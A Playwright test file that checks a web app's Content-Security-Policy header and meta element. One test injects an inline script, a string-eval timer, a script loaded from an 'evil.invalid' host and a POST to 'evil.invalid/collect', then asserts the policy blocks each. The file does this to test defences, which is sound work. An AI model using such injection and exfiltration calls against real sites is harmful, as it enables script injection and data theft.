import { expect, test } from './fixtures';
import { waitForApp } from './support';

const META = 'meta[http-equiv="Content-Security-Policy"]';

function directives(policy: string): Map<string, string> {
  return new Map(
    policy
      .split(';')
      .map((d) => d.trim().split(/\s+/))
      .map(([name, ...values]) => [name, values.join(' ')]),
  );
}

test('the page and its server carry the same policy; only the header forbids framing', async ({
  page,
  request,
}) => {
  for (const path of ['/', '/chat/m1']) {
    const answer = await request.get(path);
    const header = answer.headers()['content-security-policy'];
    expect(header, `the policy header of ${path}`).toBeTruthy();
    const sent = directives(header);
    expect(sent.get('script-src')).toBe("'self'");
    expect(sent.get('object-src')).toBe("'none'");
    expect(sent.get('base-uri')).toBe("'none'");
    expect(sent.get('frame-ancestors')).toBe("'none'");
    expect(header).not.toContain('unsafe-eval');
    const html = await answer.text();
    const meta = /<meta http-equiv="Content-Security-Policy" content="([^"]*)"/.exec(html)?.[1];
    expect(`${meta}; frame-ancestors 'none'`, `the meta element of ${path}`).toBe(header);
  }
  await page.goto('/');
  await waitForApp(page);
  await expect(page.locator(META)).toHaveCount(1);
});

test('code the page was not built with does not run', async ({ browser }) => {
  // A page of its own: the shared one fails on the very violations this test sets off.
  const page = await browser.newPage();
  try {
    await page.goto('/');
    await waitForApp(page);
    const outcome = await page.evaluate(async () => {
      const blocked: string[] = [];
      document.addEventListener('securitypolicyviolation', (e) =>
        blocked.push(e.effectiveDirective),
      );
      const w = window as unknown as { __ran?: string[] };
      w.__ran = [];
      // A timer given a string compiles it as the page's own code would be.
      (setTimeout as unknown as (code: string, ms: number) => void)(
        'window.__ran.push("timer")',
        0,
      );
      const inline = document.createElement('script');
      inline.textContent = 'window.__ran.push("inline")';
      document.head.appendChild(inline);
      const foreign = document.createElement('script');
      foreign.src = 'https://evil.invalid/steal.js';
      document.head.appendChild(foreign);
      const sent = await fetch('https://evil.invalid/collect', { method: 'POST' }).then(
        () => 'sent',
        () => 'refused',
      );
      await new Promise((r) => setTimeout(r, 200));
      return { ran: w.__ran, sent, blocked: [...new Set(blocked)].sort() };
    });
    expect(outcome).toEqual({
      ran: [],
      sent: 'refused',
      blocked: ['connect-src', 'script-src', 'script-src-elem'],
    });
  } finally {
    await page.close();
  }
});
